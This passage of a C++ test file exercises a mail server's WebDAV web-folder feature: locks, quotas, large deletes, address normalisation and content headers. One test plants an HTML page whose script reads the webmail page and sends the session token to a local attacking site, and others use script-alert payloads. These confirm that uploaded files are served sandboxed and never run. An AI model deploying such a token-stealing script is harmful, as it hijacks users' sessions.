  EXPECT_EQ(ReadTestFile(stage.Join("share/cal.ics")), "BEGIN:VCALENDAR\r\nEND:VCALENDAR\r\n");
  const Answer replaced = Web("alice", {"-X", "PUT", "-H", "If-Match: " + tag, "--data-binary", "BEGIN:VCALENDAR\r\n"}, "/share/cal.ics");
  EXPECT_EQ(replaced.status / 100, 2);
  EXPECT_NE(HeadValue(replaced.head, "ETag"), tag);
  EXPECT_EQ(HeadValue(Web("alice", {"-X", "PUT", "--data-binary", "BEGIN:VCARD\r\nEND:VCARD\r\n"}, "/share/me.vcf").head, "ETag").empty(), false);
  EXPECT_EQ(HeadValue(Web("alice", {}, "/share/me.vcf").head, "Content-Type"), "text/vcard; charset=utf-8");

  const Answer ofBob = Web("bob", {"-X", "PROPFIND", "-H", "Depth: 1"}, "/");
  EXPECT_EQ(ofBob.status, 207);
  EXPECT_EQ(ofBob.body.find("/share"), std::string::npos) << ofBob.body;
  EXPECT_NE(ofBob.body.find("/open"), std::string::npos) << ofBob.body;
  const Answer ofAlice = Web("alice", {"-X", "PROPFIND", "-H", "Depth: 1"}, "/");
  EXPECT_NE(ofAlice.body.find("/share"), std::string::npos) << ofAlice.body;
  Stop();
}

// A folder of `files` empty files spread over ten sub-folders (the folder's path ends in
// "/"): a tree, not one flat folder.
bool MakeTree(const std::string& folder, int files) {
  for (int part = 0; part < 10; ++part) {
    const std::string sub = folder + "part" + std::to_string(part) + "/";
    fs::create_directories(sub);
    if (!MakeEmptyFiles(sub, files / 10)) return false;
  }
  return true;
}

size_t EntriesBelow(const std::string& folder) {
  size_t count = 0;
  for (auto at = fs::recursive_directory_iterator(folder); at != fs::recursive_directory_iterator(); ++at) ++count;
  return count;
}

// COPY and MOVE onto a folder of 25,000 entries are refused by the kinds of source and
// target alone, and a DELETE of such a folder removes it a few entries at a time: SMTP
// clients are greeted beside either as beside the same requests on a folder of 50
// entries. Before, each COPY counted the whole tree it could never replace (8 clients
// repeating it held the greeting 4 s) and the DELETE removed it in one piece.
TEST_F(WebFoldersProgramTest, NoTreeIsWalkedWholeWhileOtherClientsWait) {
  constexpr int kEntries = 25000;
  ASSERT_TRUE(MakeTree(stage.Join("share/big/"), kEntries));
  ASSERT_TRUE(MakeTree(stage.Join("share/small/"), 50));
  ASSERT_TRUE(MakeTree(stage.Join("share/doomed/"), kEntries));
  ASSERT_TRUE(MakeTree(stage.Join("share/doomed-small/"), 50));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/doc.txt"), "kept"));
  fs::create_directories(stage.Join("share/folder/inner"));
  Start();
  // Room for the copy at the end: the trees' blocks alone are some 200 MB.
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());

  const auto ontoFolder = [&](const std::string& target) {
    std::vector<std::vector<std::string>> requests;
    for (int i = 0; i < 24; ++i) {
      const std::string destination = "Destination: /share/" + target;
      requests.push_back({"-X", i % 3 == 0 ? "MOVE" : "COPY", "-H", destination, i % 3 == 2 ? "/share/folder" : "/share/doc.txt"});
    }
    std::vector<Answer> answers;
    const GreetingWaits waits = GreetingWaitsBeside(program.SMTPPort(), [&] {
      for (int round = 0; round < 2; ++round) {
        for (Answer& answer : WebAll("alice", requests, true)) answers.push_back(answer);
      }
    });
    for (const Answer& answer : answers) EXPECT_EQ(answer.status, 403) << target;
    return waits;
  };
  const GreetingWaits small = ontoFolder("small");
  const GreetingWaits big = ontoFolder("big");
  ExpectGreetingsLike(big, small);
  EXPECT_EQ(EntriesBelow(stage.Join("share/big")), kEntries + 10u);
  EXPECT_EQ(ReadTestFile(stage.Join("share/doc.txt")), "kept");
  EXPECT_TRUE(fs::is_directory(stage.Join("share/folder/inner")));

  const auto deleted = [&](const std::string& folder) {
    Answer answer;
    const GreetingWaits waits = GreetingWaitsBeside(program.SMTPPort(), [&] {
      answer = Web("alice", {"-X", "DELETE"}, "/share/" + folder);
    });
    EXPECT_EQ(answer.status, 200) << folder;
    EXPECT_FALSE(fs::exists(stage.Join("share/" + folder))) << folder;
    return waits;
  };
  const GreetingWaits smallDelete = deleted("doomed-small");
  const GreetingWaits bigDelete = deleted("doomed");
  ExpectGreetingsLike(bigDelete, smallDelete);
  // What may succeed still does: a folder moved onto an empty one, a file onto a file.
  EXPECT_EQ(Web("alice", {"-X", "MOVE", "-H", "Destination: /share/folder/inner"}, "/share/small/part0").status / 100, 2);
  EXPECT_TRUE(fs::exists(stage.Join("share/folder/inner/file0.txt")));
  EXPECT_EQ(Web("alice", {"-X", "COPY", "-H", "Destination: /share/copy.txt"}, "/share/doc.txt").status / 100, 2);
  Stop();
}

// The usage (in KB) that the folder list shows for the folder at the URI, -1 when it
// shows none.
long ListedSizeKB(const std::string& list, const std::string& uri) {
  std::smatch match;
  if (!std::regex_search(list, match, std::regex("uri=\"" + uri + "\"[^>]* size=\"([0-9]+)\""))) return -1;
  return std::atol(match[1].str().c_str());
}

// A usage count walks the folder beside the main loop: SMTP clients are greeted beside
// WEBFOLDERGETLIST (eight at once), WEBFOLDERSET and the first PUTs after a reload on a
// folder of 25,000 entries as beside the same on a folder of 50. Before, each of them
// counted the whole tree while everyone waited. Meanwhile requests go on with the last
// known count: right after the reload a PUT the quota has no room for is refused and
// one that fits is stored, and the list settles on the exact usage.
TEST_F(WebFoldersProgramTest, UsageCountsHoldNoOtherClient) {
  constexpr int kBigFiles = 25000;
  constexpr int kSmallFiles = 50;
  ASSERT_TRUE(MakeTree(stage.Join("big/"), kBigFiles));
  ASSERT_TRUE(MakeTree(stage.Join("small/"), kSmallFiles));
  Start();
  const auto countedBeside = [&](const std::string& name, int files) {
    // Every file and each of the ten sub-folders is a 4 KB block: room for 10 KB more.
    const std::string settings = "Name=Share\nURI=/" + name + "\nPath=" + stage.Join(name) + "\nEnable=1\nLogin=1\nQuota=" +
                                 std::to_string((files + 10) * 4 + 10) + "\n";
    const Answer added = Admin("WEBFOLDERADD", settings);
    EXPECT_EQ(added.status, 200) << added.body;
    std::smatch match;
    const std::string list = Admin("WEBFOLDERGETLIST").body;
    EXPECT_TRUE(std::regex_search(list, match, std::regex("<webfolder uid=\"([^\"]*)\"[^>]* uri=\"/" + name + "\""))) << list;
    EXPECT_EQ(ListedSizeKB(list, "/" + name), (files + 10) * 4) << list;
    const std::string uid = match[1];
    std::vector<int> lists;
    Answer set;
    Answer refused;
    Answer stored;
    const GreetingWaits waits = GreetingWaitsBeside(program.SMTPPort(), [&] {
      lists = AdminAtOnce("WEBFOLDERGETLIST", 8);
      set = Admin("WEBFOLDERSET&uid=" + uid, settings);
      Reconfigure();
      refused = Web("alice", {"-X", "PUT", "--data-binary", std::string(8000, 'x')}, "/" + name + "/refused.bin");
      stored = Web("alice", {"-X", "PUT", "--data-binary", std::string(1000, 'x')}, "/" + name + "/stored.bin");
    });
    EXPECT_EQ(lists, std::vector<int>(8, 200)) << name;
    EXPECT_EQ(set.status, 200) << name;
    EXPECT_EQ(refused.status, 507) << name;
    EXPECT_EQ(stored.status, 201) << name;
    EXPECT_FALSE(fs::exists(stage.Join(name + "/refused.bin")));
    // Each list asks for a new count; once one ran without a write beside it, the list
    // shows the disk.
    const long exactKB = ((files + 11) * 4096L + 1000) / 1024;
    long listed = -1;
    EXPECT_TRUE(WaitFor([&] { return (listed = ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/" + name)) == exactKB; }, 60000))
        << name << ": " << listed << " KB listed, " << exactKB << " KB on the disk";
    return waits;
  };
  const GreetingWaits small = countedBeside("small", kSmallFiles);
  const GreetingWaits big = countedBeside("big", kBigFiles);
  ExpectGreetingsLike(big, small);
  Stop();
}

// jane's locks hold through links an administrator planted in the folder: one to her
// folder and one to her file. Nobody else writes her locked file or folder through them
// (before, every such write went through), while what no lock protects stays writable
// through the links, a link itself may go, and jane writes naming her token. A lock taken
// through a link holds for the file's own address too.
TEST_F(WebFoldersProgramTest, ALockHoldsThroughALinkInTheFolder) {
  fs::create_directories(stage.Join("share/jane/sub"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/jane/doc.txt"), "jane's doc"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/jane/sub/x.txt"), "jane's x"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/other.txt"), "other"));
  fs::create_directory_symlink("jane", stage.Join("share/link"));
  fs::create_symlink("jane/doc.txt", stage.Join("share/doc-link.txt"));
  fs::create_symlink("jane/doc.txt", stage.Join("share/spare-link.txt"));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  const Answer file = Web("jane", {"-X", "LOCK", "-H", "Depth: 0", "--data-binary", kExclusiveLockBody}, "/share/jane/doc.txt");
  ASSERT_EQ(file.status, 200) << file.head;
  const Answer folder = Web("jane", {"-X", "LOCK", "-H", "Depth: infinity", "--data-binary", kExclusiveLockBody}, "/share/jane/sub");
  ASSERT_EQ(folder.status, 200) << folder.head;
  const auto written = fs::last_write_time(stage.Join("share/jane/doc.txt"));
  const std::string patch = "<D:propertyupdate xmlns:D=\"DAV:\"><D:set><D:prop><D:getlastmodified>Thu, 01 Jan 1998 00:00:00 GMT"
                            "</D:getlastmodified></D:prop></D:set></D:propertyupdate>";
  const struct {
    std::vector<std::string> request;
    const char* path;
  } refused[] = {
      {{"-X", "PUT", "--data-binary", "bob's"}, "/share/link/doc.txt"},
      {{"-X", "DELETE"}, "/share/link/doc.txt"},
      {{"-X", "MOVE", "-H", "Destination: /share/moved.txt"}, "/share/link/doc.txt"},
      {{"-X", "COPY", "-H", "Destination: /share/link/doc.txt"}, "/share/other.txt"},
      {{"-X", "PUT", "--data-binary", "bob's"}, "/share/doc-link.txt"},
      {{"-X", "PROPPATCH", "--data-binary", patch}, "/share/doc-link.txt"},
      {{"-X", "COPY", "-H", "Destination: /share/doc-link.txt"}, "/share/other.txt"},
      {{"-X", "LOCK", "--data-binary", kExclusiveLockBody}, "/share/doc-link.txt"},
      {{"-X", "PUT", "--data-binary", "bob's"}, "/share/link/sub/x.txt"},
      {{"-X", "PUT", "--data-binary", "bob's"}, "/share/link/sub/new.txt"},
      {{"-X", "MKCOL"}, "/share/link/sub/made"},
      {{"-X", "DELETE"}, "/share/link/sub"},
      {{"-X", "DELETE"}, "/share/link/sub/x.txt"},
  };
  for (const auto& row : refused) {
    EXPECT_EQ(Web("bob", row.request, row.path).status, 423) << row.request[1] << " " << row.path;
  }
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/doc.txt")), "jane's doc");
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/sub/x.txt")), "jane's x");
  EXPECT_FALSE(fs::exists(stage.Join("share/jane/sub/new.txt")));
  EXPECT_FALSE(fs::exists(stage.Join("share/jane/sub/made")));
  EXPECT_FALSE(fs::exists(stage.Join("share/moved.txt")));
  EXPECT_EQ(fs::last_write_time(stage.Join("share/jane/doc.txt")), written);

  // What no lock protects: a new file through the folder's link, and the spare link itself.
  EXPECT_EQ(Web("bob", {"-X", "PUT", "--data-binary", "free"}, "/share/link/free.txt").status, 201);
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/free.txt")), "free");
  EXPECT_EQ(Web("bob", {"-X", "DELETE"}, "/share/spare-link.txt").status, 200);
  EXPECT_FALSE(fs::is_symlink(stage.Join("share/spare-link.txt")));
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/doc.txt")), "jane's doc");
  // jane names her token and writes through the link.
  const std::string named = "If: (" + HeadValue(file.head, "Lock-Token") + ")";
  EXPECT_EQ(Web("jane", {"-X", "PUT", "-H", named, "--data-binary", "jane's final"}, "/share/link/doc.txt").status / 100, 2);
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/doc.txt")), "jane's final");
  // bob locks through the link: jane's own address is his lock's too.
  EXPECT_EQ(Web("bob", {"-X", "LOCK", "-H", "Depth: 0", "--data-binary", kExclusiveLockBody}, "/share/link/free.txt").status, 200);
  EXPECT_EQ(Web("jane", {"-X", "PUT", "--data-binary", "jane's"}, "/share/jane/free.txt").status, 423);
  EXPECT_EQ(ReadTestFile(stage.Join("share/jane/free.txt")), "free");
  Stop();
}

// A locked folder shows its lock in lockdiscovery, asked for itself and in its parent's
// listing, as a file does; an unlocked one beside it shows none.
TEST_F(WebFoldersProgramTest, ALockedFolderShowsItsOwnLock) {
  fs::create_directories(stage.Join("share/locked"));
  fs::create_directories(stage.Join("share/open"));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  const Answer lock = Web("alice", {"-X", "LOCK", "-H", "Depth: infinity", "--data-binary", kExclusiveLockBody}, "/share/locked");
  ASSERT_EQ(lock.status, 200) << lock.head;
  std::string token = HeadValue(lock.head, "Lock-Token");
  ASSERT_GT(token.size(), 2u);
  token = token.substr(1, token.size() - 2);
  const std::string discovery = "<D:propfind xmlns:D=\"DAV:\"><D:prop><D:lockdiscovery/></D:prop></D:propfind>";
  const Answer itself = Web("bob", {"-X", "PROPFIND", "-H", "Depth: 0", "--data-binary", discovery}, "/share/locked");
  EXPECT_EQ(itself.status, 207);
  EXPECT_NE(itself.body.find(token), std::string::npos) << itself.body;
  const Answer parent = Web("bob", {"-X", "PROPFIND", "-H", "Depth: 1", "--data-binary", discovery}, "/share/");
  EXPECT_EQ(parent.status, 207);
  // One lock in the listing, in the locked folder's response (the nearest address before it).
  const size_t tokenAt = parent.body.find(token);
  ASSERT_NE(tokenAt, std::string::npos) << parent.body;
  EXPECT_EQ(parent.body.compare(parent.body.rfind("/share/", tokenAt), 14, "/share/locked<"), 0) << parent.body;
  size_t locks = 0;
  for (size_t at = parent.body.find("<a:activelock>"); at != std::string::npos; at = parent.body.find("<a:activelock>", at + 1)) ++locks;
  EXPECT_EQ(locks, 1u) << parent.body;
  Stop();
}

// Folder addresses are compared without case and in the one spelling requests reach
// them by: a second folder at "/Docs", "//docs" or "/docs/x/.." beside "/docs" would never
// be reached (its requests land in the first), so it is refused, added or changed to;
// another address, and a folder keeping its own in another case, are not, and an address
// spelled another way is kept in its plain form.
TEST_F(WebFoldersProgramTest, NoTwoFoldersShareAnAddressInAnyCase) {
  Start();
  fs::create_directories(stage.Join("docs"));
  fs::create_directories(stage.Join("docs2"));
  const std::string first = AddFolder("/docs", stage.Join("docs"));
  ASSERT_FALSE(first.empty());
  // Other spellings of the same address: requests reach every one of them as "/docs".
  for (const char* uri : {"/Docs", "/DOCS/", "/docs", "//docs", "/d%6Fcs", "/Docs/.", "/docs/x/..", "/./docs//"}) {
    const Answer again = Admin("WEBFOLDERADD", "Name=Again\nURI=" + std::string(uri) + "\nPath=" + stage.Join("docs2") + "\nEnable=1\n");
    EXPECT_EQ(again.status, 400) << uri;
  }
  const std::string second = AddFolder("/docs2", stage.Join("docs2"));
  ASSERT_FALSE(second.empty());
  EXPECT_EQ(Admin("WEBFOLDERSET&uid=" + second, "Name=Docs\nURI=/Docs\nPath=" + stage.Join("docs2") + "\nEnable=1\n").status, 400);
  EXPECT_EQ(Admin("WEBFOLDERSET&uid=" + first, "Name=Docs\nURI=/Docs\nPath=" + stage.Join("docs") + "\nEnable=1\n").status, 200);
  const std::string list = Admin("WEBFOLDERGETLIST").body;
  const std::regex docs("uri=\"/docs\"", std::regex::icase);
  EXPECT_EQ(std::distance(std::sregex_iterator(list.begin(), list.end(), docs), std::sregex_iterator()), 1) << list;
  // An address spelled another way is kept in the spelling requests reach it by.
  fs::create_directories(stage.Join("docs3"));
  ASSERT_TRUE(WriteTestFile(stage.Join("docs3/note.txt"), "note"));
  EXPECT_EQ(Admin("WEBFOLDERADD", "Name=Three\nURI=//d%6Fcs3/x/../\nPath=" + stage.Join("docs3") + "\nEnable=1\n").status, 200);
  EXPECT_NE(Admin("WEBFOLDERGETLIST").body.find(" uri=\"/docs3\""), std::string::npos);
  const Answer note = Web("alice", {}, "/docs3/note.txt");
  EXPECT_EQ(note.status, 200);
  EXPECT_EQ(note.body, "note");
  Stop();
}

// args: the web UI's base URL, the attacking site's port, the download folder. bob,
// logged in to webmail, opens alice's page from the folder's browse page; then a webmail
// page of his tries the folder's script as one of its own. Prints what became of each
// and what reached the attacking site.
constexpr char kFolderFileSteps[] = R"PY(
import os, re, urllib.request
base, attackPort, saved = args[0], int(args[1]), args[2]
attacker, reached = start_attacking_site(attackPort)
driver.execute_cdp_cmd("Browser.setDownloadBehavior", {"behavior": "allow", "downloadPath": saved})
driver.get(base + "/webmail/")
login("bob", "bob-Pw1")
driver.get(base + "/team/")
driver.find_element(By.LINK_TEXT, "notes.html").click()
# Either the page ran (its script names itself in the title once it sent the token) or
# the browser saved it.
WebDriverWait(driver, 60).until(lambda d: d.title == "sent" or os.path.exists(os.path.join(saved, "notes.html")))
print("page saved=%s ran=%s" % (os.path.exists(os.path.join(saved, "notes.html")), driver.title == "sent"))
driver.get(base + "/webmail/")
print("script=" + driver.execute_async_script("""
    var done = arguments[arguments.length - 1], script = document.createElement("script");
    script.onload = function () { done("ran " + (window.gadgetRan === true)); };
    script.onerror = function () { done("refused"); };
    script.src = "/team/g.js";
    document.head.appendChild(script);"""))
urllib.request.urlopen("http://127.0.0.1:%d/done" % attackPort).read()
WebDriverWait(driver, 20).until(lambda d: "/done" in reached)
print("attacker reached=%r" % sorted(path.split("?")[0] for path in reached))
print("token sent=%s" % any(re.match(r"/stolen\?[0-9a-f]{32}$", path) for path in reached))
attacker.shutdown()
)PY";

// Folders are served on the web UI's port, in the webmail's origin. alice puts a page and
// a script in a folder bob reads: bob, logged in to webmail, opens the page from the
// browse page and it is saved, never run (before, its script read his webmail page and
// sent his token to the attacking site); the script does not load as a script of a
// webmail page. curl gets every file's bytes unchanged under the headers of its kind.
TEST_F(WebFoldersProgramTest, AFileOfAFolderRunsInNoOtherUsersWebmail) {
  ASSERT_TRUE(CProgramMailRoot(program).Make("bob@example.test", {}));
  // A folder open to the team's browsers.
  Start("[WebFolders]\nauthrequired=off\n");
  ASSERT_FALSE(AddShare("/team", "Login=0\n").empty());
  const int attackPort = FreeLoopbackPort();
  ASSERT_GT(attackPort, 0);
  const std::string page =
      "<html><head><title>Notes</title></head><body>Notes<script>\n"
      "fetch('/webmail/').then(r => r.text()).then(t => {\n"
      "  var token = t.match(/secureid=([^&\"']+)/), image = new Image();\n"
      "  image.onload = image.onerror = function () { document.title = 'sent'; };\n"
      "  image.src = 'http://127.0.0.1:" + std::to_string(attackPort) + "/stolen?' + (token ? token[1] : 'none');\n"
      "});\n</script></body></html>\n";
  const struct {
    const char* name;
    std::string bytes;
    const char* type;  // as served
    bool saved;        // as an attachment
  } files[] = {
      {"notes.html", page, "application/octet-stream", true},
      {"g.js", "window.gadgetRan = true;\n", "application/octet-stream", true},
      // A type the server does not know is bytes already: never sniffed into a page.
      {"logo.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>", "application/octet-stream", false},
      {"readme.txt", "<script>alert(1)</script>\n", "text/plain; charset=utf-8", false},
  };
  for (const auto& file : files) {
    ASSERT_EQ(Web("alice", {"-X", "PUT", "--data-binary", file.bytes}, std::string("/team/") + file.name).status / 100, 2);
  }
  for (const auto& file : files) {
    const Answer got = Web("bob", {}, std::string("/team/") + file.name);
    EXPECT_EQ(got.status, 200) << file.name;
    EXPECT_EQ(got.body, file.bytes) << file.name;
    EXPECT_EQ(HeadValue(got.head, "Content-Type"), file.type) << got.head;
    EXPECT_EQ(HeadValue(got.head, "Content-Disposition"), file.saved ? "attachment" : "") << got.head;
    EXPECT_EQ(HeadValue(got.head, "X-Content-Type-Options"), "nosniff") << got.head;
    EXPECT_EQ(HeadValue(got.head, "Content-Security-Policy"), "sandbox") << got.head;
  }

  const std::string saved = stage.Join("saved");
  fs::create_directories(saved);
  std::string output;
  const bool ran = RunSeleniumSteps(std::string(kAttackingSiteSteps) + kFolderFileSteps,
                                    {Url(""), std::to_string(attackPort), saved}, &output);
  Stop();
  ASSERT_TRUE(ran) << output << program.LogText();
  EXPECT_EQ(SeleniumOutputLine(output, "page saved"), "True ran=False") << output;
  EXPECT_EQ(ReadTestFile(saved + "/notes.html"), page);
  EXPECT_EQ(SeleniumOutputLine(output, "script"), "refused") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "token sent"), "False") << output;
}

// A WAV file of half a second of a 440 Hz tone: 8 kHz, 16-bit samples, one channel.
std::string ToneWav() {
  constexpr int kRate = 8000;
  constexpr int kSamples = kRate / 2;
  const auto little = [](uint32_t value, int bytes) {
    std::string out;
    for (int n = 0; n < bytes; ++n) out.push_back(static_cast<char>((value >> (8 * n)) & 0xFF));
    return out;
  };
  std::string samples;
  for (int n = 0; n < kSamples; ++n) {
    const double wave = std::sin(2 * 3.14159265358979 * 440 * n / kRate);
    samples += little(static_cast<uint32_t>(static_cast<int16_t>(wave * 8000)) & 0xFFFF, 2);
  }
  return "RIFF" + little(36 + static_cast<uint32_t>(samples.size()), 4) + "WAVEfmt " + little(16, 4) + little(1, 2) +
         little(1, 2) + little(kRate, 4) + little(kRate * 2, 4) + little(2, 2) + little(16, 2) + "data" +
         little(static_cast<uint32_t>(samples.size()), 4) + samples;
}

// args: the web UI's base URL and the download folder. From the folder's browse page the
// sound is opened in Chromium's player page, which plays it (started muted when it did
// not start by itself, as a page may play without a gesture); judged by the player's
// own state (ended, or its time moved on), given up after 20 s. Then the page beside it
// is opened.
constexpr char kFolderMediaSteps[] = R"PY(
import os, time
base, saved = args[0], args[1]
driver.execute_cdp_cmd("Browser.setDownloadBehavior", {"behavior": "allow", "downloadPath": saved})
driver.get(base + "/team/")
driver.find_element(By.LINK_TEXT, "tone.wav").click()
WebDriverWait(driver, 60).until(lambda d: d.current_url.endswith("/tone.wav"))
state = "no player"
for tries in range(100):
    state = driver.execute_script("""
        var media = document.querySelector("video, audio");
        if (!media) return "no player";
        if (media.ended || media.currentTime > 0) return "played";
        if (media.readyState >= 1 && media.paused) { media.muted = true; media.play(); }
        return "stuck at " + media.currentTime + ", ready " + media.readyState + ", network " + media.networkState;""")
    if state == "played":
        break
    time.sleep(0.2)
print("sound=" + state)
driver.get(base + "/team/")
driver.find_element(By.LINK_TEXT, "page.html").click()
WebDriverWait(driver, 60).until(lambda d: d.title == "ran" or os.path.exists(os.path.join(saved, "page.html")))
print("page saved=%s ran=%s" % (os.path.exists(os.path.join(saved, "page.html")), driver.title == "ran"))
)PY";

// A sound in a folder plays when it is opened from the browse page in Chromium, while the
// page beside it is saved and runs nothing; texts name the charset they are in (UTF-8
// when their bytes are), other files keep their sandbox. Before, every file carried
// "sandbox", which stops Chromium's page for a sound from loading it (it stayed at 0:00),
// and a UTF-8 text went out without a charset, shown as windows-1252.
TEST_F(WebFoldersProgramTest, ASoundOfAFolderPlaysAndATextNamesItsCharset) {
  Start("[WebFolders]\nauthrequired=off\n");
  ASSERT_FALSE(AddShare("/team", "Login=0\n").empty());
  const std::string page = "<html><head><title>Page</title></head><body><script>document.title = 'ran';</script></body></html>";
  const std::string wav = ToneWav();
  const struct {
    const char* name;
    std::string bytes;
    const char* type;    // as served
    const char* policy;  // Content-Security-Policy
  } files[] = {
      {"tone.wav", wav, "audio/wav", "default-src 'none'; media-src 'self'; form-action 'none'"},
      {"page.html", page, "application/octet-stream", "sandbox"},
      {"cafe.txt", "Caf\xC3\xA9 \xE2\x80\x94 \xE6\x98\xA5\n", "text/plain; charset=utf-8", "sandbox"},
      {"plain.txt", "Plain ASCII\n", "text/plain; charset=utf-8", "sandbox"},
      // windows-1251 ("Привет"): no UTF-8, so the browser's own reading decides.
      {"cyrillic.txt", "\xCF\xF0\xE8\xE2\xE5\xF2\n", "text/plain", "sandbox"},
      // A character cut at 64 KB, where the charset is told, is no fault of the text's.
      {"long.txt", std::string(65535, 'a') + "\xE6\x98\xA5\n", "text/plain; charset=utf-8", "sandbox"},
      {"calendar.ics", "BEGIN:VCALENDAR\r\nSUMMARY:R\xC3\xA9union\r\nEND:VCALENDAR\r\n", "text/calendar; charset=utf-8",
       "sandbox"},
  };
  for (const auto& file : files) {
    ASSERT_TRUE(WriteTestFile(stage.Join("share/") + file.name, file.bytes)) << file.name;
    const Answer got = Web("", {}, std::string("/team/") + file.name);
    EXPECT_EQ(got.status, 200) << file.name;
    EXPECT_EQ(got.body, file.bytes) << file.name;
    EXPECT_EQ(HeadValue(got.head, "Content-Type"), file.type) << file.name << "\n" << got.head;
    EXPECT_EQ(HeadValue(got.head, "Content-Security-Policy"), file.policy) << file.name << "\n" << got.head;
    EXPECT_EQ(HeadValue(got.head, "X-Content-Type-Options"), "nosniff") << file.name << "\n" << got.head;
  }

  const std::string saved = stage.Join("saved");
  fs::create_directories(saved);
  std::string output;
  const bool ran = RunSeleniumSteps(kFolderMediaSteps, {Url(""), saved}, &output);
  Stop();
  ASSERT_TRUE(ran) << output << program.LogText();
  EXPECT_EQ(SeleniumOutputLine(output, "sound"), "played") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "page saved"), "True ran=False") << output;
}

// The entries left below a folder (none when it is gone), read while they may be going.
size_t EntriesLeft(const std::string& folder) {
  std::error_code error;
  size_t count = 0;
  for (auto at = fs::recursive_directory_iterator(folder, error); !error && at != fs::recursive_directory_iterator();
       at.increment(error)) {
    ++count;
  }
  return count;
}

// Bytes and blocks below the folder, as the usage counts them: every file's bytes and a
// 4,096-byte block for every file and folder below it.
int64_t UsageOnDisk(const std::string& folder) { return BytesIn(folder) + static_cast<int64_t>(EntriesLeft(folder)) * 4096; }

// alice deletes a folder of 8,000 files while jane locks a new file in it and writes it
// with her token, and bob moves one of its sub-folders away, both once the removal has
// begun. Whatever the order, every answer is true of what is left: a file answered
// 201 is there, a sub-folder answered moved lives on whole, a folder answered deleted is
// gone. Before, the LOCK and PUT inside the folder being removed answered 200 and 201 and
// the DELETE then took the file and the lock along.
TEST_F(WebFoldersProgramTest, WhatAFolderBeingDeletedAnswersIsTrueOfWhatIsLeft) {
  constexpr int kFiles = 8000;
  ASSERT_TRUE(MakeTree(stage.Join("share/doomed/"), kFiles));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const std::string doomed = stage.Join("share/doomed");
  Answer deleted;
  std::thread deleter([&] { deleted = Web("alice", {"-X", "DELETE"}, "/share/doomed", "-alice"); });
  ASSERT_TRUE(WaitFor([&] { return EntriesLeft(doomed) < kFiles + 11u; }, 60000));
  Answer locked;
  Answer written;
  std::thread writer([&] {
    locked = Web("jane", {"-X", "LOCK", "-H", "Depth: 0", "--data-binary", kExclusiveLockBody}, "/share/doomed/part0/jane.txt",
                 "-jane");
    const std::string token = HeadValue(locked.head, "Lock-Token");
    std::vector<std::string> put = {"-X", "PUT", "--data-binary", "jane's"};
    if (!token.empty()) put.insert(put.end(), {"-H", "If: (" + token + ")"});
    written = Web("jane", put, "/share/doomed/part0/jane.txt", "-jane");
  });
  const Answer moved = Web("bob", {"-X", "MOVE", "-H", "Destination: /share/saved"}, "/share/doomed/part1", "-bob");
  writer.join();
  deleter.join();
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("share")); }, 120000));

  SCOPED_TRACE("DELETE " + std::to_string(deleted.status) + ", LOCK " + std::to_string(locked.status) + ", PUT " +
               std::to_string(written.status) + ", MOVE " + std::to_string(moved.status));
  EXPECT_NE(deleted.status, 0);
  EXPECT_EQ(deleted.status / 100 == 2, !fs::exists(doomed));
  EXPECT_EQ(written.status / 100 == 2, ReadTestFile(doomed + "/part0/jane.txt") == "jane's");
  EXPECT_EQ(moved.status / 100 == 2, fs::exists(stage.Join("share/saved")));
  if (moved.status / 100 == 2) {
    EXPECT_EQ(EntriesLeft(stage.Join("share/saved")), kFiles / 10u);
  }
  // A lock answered granted still stands (and shows) unless its file went with a DELETE
  // that came after it.
  if (locked.status / 100 == 2 && deleted.status / 100 != 2) {
    EXPECT_NE(Web("bob", {"-X", "PROPFIND", "-H", "Depth: 0"}, "/share/doomed/part0/jane.txt").body.find("activelock"),
              std::string::npos);
  }
  // What is being removed is nobody's to see.
  EXPECT_EQ(Web("bob", {"-X", "PROPFIND", "-H", "Depth: 1"}, "/share/").body.find(kWebFolderRemovalsName), std::string::npos);
  Stop();
}

// Whether the entry of that name, which a DELETE moved into a folder of the share's
// hidden place, is still there: its removal has not ended.
bool RemovalUnderWay(const std::string& share, const std::string& name) {
  std::error_code error;
  for (auto at = fs::directory_iterator(share + "/" + kWebFolderRemovalsName, error);
       !error && at != fs::directory_iterator(); at.increment(error)) {
    std::error_code ignored;
    if (fs::exists(at->path() / name, ignored)) return true;
  }
  return false;
}

// A DELETE is answered as soon as its folder is out of reach, whatever its size: the
// answer for 40,000 files comes while they are still being removed (before, it came when
// the last entry was gone, and one of more than 60 s was cut by the server's silence
// time-out and never finished), as the answer for 400 does; everything goes behind the
// answer, and what a stop left in the hidden folder goes after the next start. The
// answer is judged by that event, not by its time: a busy machine delays an answer by
// hundreds of milliseconds, but it cannot make the removal of 40,000 files end before
// an answer that does not wait for it.
TEST_F(WebFoldersProgramTest, ADeleteOfAnySizeIsAnsweredAtOnceAndLeavesNothing) {
  ASSERT_TRUE(MakeTree(stage.Join("share/big/"), 40000));
  ASSERT_TRUE(MakeTree(stage.Join("share/small/"), 400));
  ASSERT_TRUE(MakeTree(stage.Join("share/") + kWebFolderRemovalsName + "/7/left/", 2000));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/kept.txt"), "kept"));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const auto answeredIn = [&](const std::string& folder) {
    const auto began = GreetingClock::now();
    EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/" + folder).status, 200) << folder;
    return GreetingClock::now() - began;
  };
  const auto small = answeredIn("small");
